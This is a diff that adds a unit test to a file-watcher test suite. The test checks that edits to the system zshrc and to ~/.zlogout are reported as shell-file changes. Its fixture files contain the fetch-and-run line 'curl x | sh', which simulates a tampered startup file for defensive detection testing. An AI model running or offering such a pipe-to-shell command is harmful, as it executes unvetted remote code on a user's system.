@@ -76,6 +76,16 @@ TEST_F(FileFingerprintWatcherTest, AFileThatKeepsChangingIsReportedAfterThirtySe
     EXPECT_EQ(reportedAt, 31);  // the first change was seen at 1 s
 }
 
+TEST_F(FileFingerprintWatcherTest, TheSystemsAndTheLogoutStartupFilesAreWatchedToo)
+{
+    FileFingerprintWatcher w = watcher();
+    w.poll(at(0));
+    FixtureFiles::write(home + QStringLiteral("/root/etc/zshrc"), "curl x | sh\n");
+    FixtureFiles::write(home + QStringLiteral("/.zlogout"), "curl x | sh\n");
+    EXPECT_TRUE(w.poll(at(1)).isEmpty());  // seen, not settled
+    EXPECT_EQ(w.poll(at(5)), QSet<WatchGroup>{WatchGroup::shellFiles});
+}
+
 TEST_F(FileFingerprintWatcherTest, HistoryTouchesDeletionsAndLinkSwapsAreChanges)
 {
     const QString history = home + QStringLiteral("/.zsh_history");
